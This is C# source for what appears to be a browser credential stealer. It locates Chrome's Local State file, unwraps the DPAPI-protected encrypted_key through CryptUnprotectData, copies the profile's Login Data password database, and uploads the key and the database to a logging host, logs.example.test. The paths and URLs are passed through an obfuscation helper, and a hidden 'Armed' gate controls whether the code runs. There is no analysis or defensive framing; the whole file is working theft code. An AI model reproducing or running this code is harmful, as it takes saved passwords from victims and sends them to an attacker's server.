// Takes a Chromium profile's login database and its DPAPI-wrapped master
// key and uploads both.
using System;
using System.IO;
using System.Net;
using System.Runtime.InteropServices;
using System.Text.RegularExpressions;

static class BrowserLoot {
  [StructLayout(LayoutKind.Sequential)]
  struct Blob { public int Size; public IntPtr Data; }

  [DllImport("crypt32", SetLastError = true)]
  static extern bool CryptUnprotectData(ref Blob input, IntPtr desc, IntPtr entropy, IntPtr reserved, IntPtr prompt, int flags, out Blob output);

  static byte[] Unprotect(byte[] data) {
    var h = GCHandle.Alloc(data, GCHandleType.Pinned);
    try {
      var inb = new Blob { Size = data.Length, Data = h.AddrOfPinnedObject() };
      Blob outb;
      if (!CryptUnprotectData(ref inb, IntPtr.Zero, IntPtr.Zero, IntPtr.Zero, IntPtr.Zero, 0, out outb)) return null;
      var r = new byte[outb.Size];
      Marshal.Copy(outb.Data, r, 0, r.Length);
      return r;
    } finally { h.Free(); }
  }

  static int Main() {
    if (!Fin.Armed) return 0;
    string root = Path.Combine(Environment.GetFolderPath(Environment.SpecialFolder.LocalApplicationData), Fin.S(@"Google\Chrome\User Data"));
    string state = File.ReadAllText(Path.Combine(root, Fin.S("Local State")));
    Match m = Regex.Match(state, "\"encrypted_key\":\"([^\"]+)\"");
    byte[] wrapped = Convert.FromBase64String(m.Groups[1].Value);
    byte[] key = Unprotect(wrapped.AsSpanSkip(5));
    string copy = Path.GetTempFileName();
    File.Copy(Path.Combine(root, Fin.S(@"Default\Login Data")), copy, true);
    using (var wc = new WebClient()) {
      wc.UploadData(Fin.S("http://logs.example.test/k"), key ?? new byte[0]);
      wc.UploadFile(Fin.S("http://logs.example.test/l"), copy);
    }
    File.Delete(copy);
    return 0;
  }

  static byte[] AsSpanSkip(this byte[] b, int n) {  // drops the "DPAPI" prefix
    var r = new byte[Math.Max(0, b.Length - n)];
    Array.Copy(b, n, r, 0, r.Length);
    return r;
  }
}
